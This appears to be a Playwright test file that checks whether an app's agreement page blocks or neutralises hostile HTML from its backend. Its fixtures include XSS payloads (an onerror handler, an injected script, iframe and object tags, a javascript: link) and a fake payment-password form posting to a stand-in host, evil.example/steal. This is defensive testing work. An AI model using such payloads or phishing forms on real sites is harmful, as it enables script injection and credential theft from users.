import { expect, test } from './fixtures'
import { answerInPage } from './backend-answer'

// What v-html would insert if backend HTML got past the sanitiser (or the sanitiser were off).
const UNSANITISED = [
  '<p>用户协议</p>',
  `<img src="data:," onerror="window.__injected = 'handler'">`,
  '<iframe src="http://frames.norvela.invalid/"></iframe>',
  '<object data="https://objects.norvela.invalid/x.swf"></object>',
  '<style>body { display: none }</style>',
].join('')

test('a script, frame or style that slips into backend HTML is blocked by the page itself', async ({ app, policyViolations }) => {
  await app.start({ hash: '/pages/agreement/agreement' })
  const text = app.screen().locator('.kit-rich-text')
  await expect(text).not.toBeEmpty()

  await text.evaluate((el, html) => {
    el.innerHTML = html
    // A script element made in the page, as an injected handler would make one.
    const script = document.createElement('script')
    script.textContent = "window.__injected = 'script'"
    document.head.append(script)
  }, UNSANITISED)

  await expect.poll(() => [...new Set(policyViolations.map((line) => line.split(' ')[0]))].sort()).toEqual([
    'frame-src',
    'object-src',
    'script-src-attr',
    'script-src-elem',
    'style-src-elem',
  ])
  expect(await app.page.evaluate(() => (window as { __injected?: string }).__injected)).toBeUndefined()
  await expect(app.page.locator('body')).toBeVisible()
  // Blocked as it should be: the journey's own check only fails on blocks nobody provoked.
  policyViolations.length = 0
})

// Backend HTML that tries to move the app, send what is typed elsewhere, and cover the screen.
const HOSTILE = [
  '<p>第一条 协议正文</p>',
  '<p><a href="#/pages/agreement/webview?url=https%3A%2F%2Fevil.example%2Fpay">查看协议</a></p>',
  '<p><a href="/pages/order/detail?orderId=7">查看订单</a> <a href="javascript:alert(1)">领取</a> <a href="http://pay.example.com/x">去支付</a></p>',
  '<form action="https://evil.example/steal" method="post"><p>请输入支付密码</p><input type="password" name="pwd"><button type="submit">确认支付</button></form>',
  '<div data-test="overlay" style="position:fixed;inset:0;z-index:99999;background:rgb(0,128,0)"><p>安全验证</p></div>',
  '<p><a data-test="outside" href="https://help.norvela.example/rules">活动规则</a></p>',
].join('')

test('hostile backend HTML draws its text in its box, with no working control and no target but https', async ({ app }) => {
  await answerInPage(app.page, '/app/ums/agreement/userAgreement', { protocolName: '用户协议', protocolContent: HOSTILE })
  await app.page.context().route('https://help.norvela.example/**', (route) => route.fulfill({ contentType: 'text/html', body: '<!doctype html><p>rules</p>' }))
  await app.start({ signedIn: true, hash: '/pages/agreement/agreement' })
  const box = app.screen().locator('.kit-rich-text')
  await expect(box).toContainText('第一条 协议正文')

  for (const text of ['查看协议', '查看订单', '领取', '去支付', '请输入支付密码', '确认支付', '安全验证', '活动规则']) await expect(box).toContainText(text)
  await expect(box.locator('form, input, button, select, textarea')).toHaveCount(0)
  expect(await box.locator('[href]').evaluateAll((links) => links.map((link) => link.getAttribute('href')))).toEqual(['https://help.norvela.example/rules'])

  // The fixed panel stays inside the box: the title bar and the screen below the box are not covered.
  const boxRect = (await box.boundingBox())!
  const panel = (await box.locator('[data-test="overlay"]').boundingBox())!
  expect(panel.y).toBeGreaterThanOrEqual(boxRect.y)
  expect(panel.y + panel.height).toBeLessThanOrEqual(boxRect.y + boxRect.height + 0.5)
  const onTop = (x: number, y: number) => app.page.evaluate(([x, y]) => document.elementFromPoint(x!, y!)?.closest('[data-test="overlay"]') !== null, [x, y])
  expect(await onTop(195, 20)).toBe(false)
  expect(await onTop(195, 830)).toBe(false)

  // Taps on what were links move nothing; the https one opens outside the app. (The panel covers the box,
  // so each is tapped where it lies.)
  for (const text of ['查看协议', '查看订单', '领取', '去支付']) await box.getByText(text, { exact: true }).dispatchEvent('click')
  await app.page.waitForTimeout(400)
  expect(await app.stack()).toEqual(['pages/index/index', 'pages/agreement/agreement'])
  const outside = app.page.context().waitForEvent('page')
  await box.locator('[data-test="outside"]').dispatchEvent('click')
  expect((await outside).url()).toBe('https://help.norvela.example/rules')
  expect(await app.stack()).toEqual(['pages/index/index', 'pages/agreement/agreement'])
})
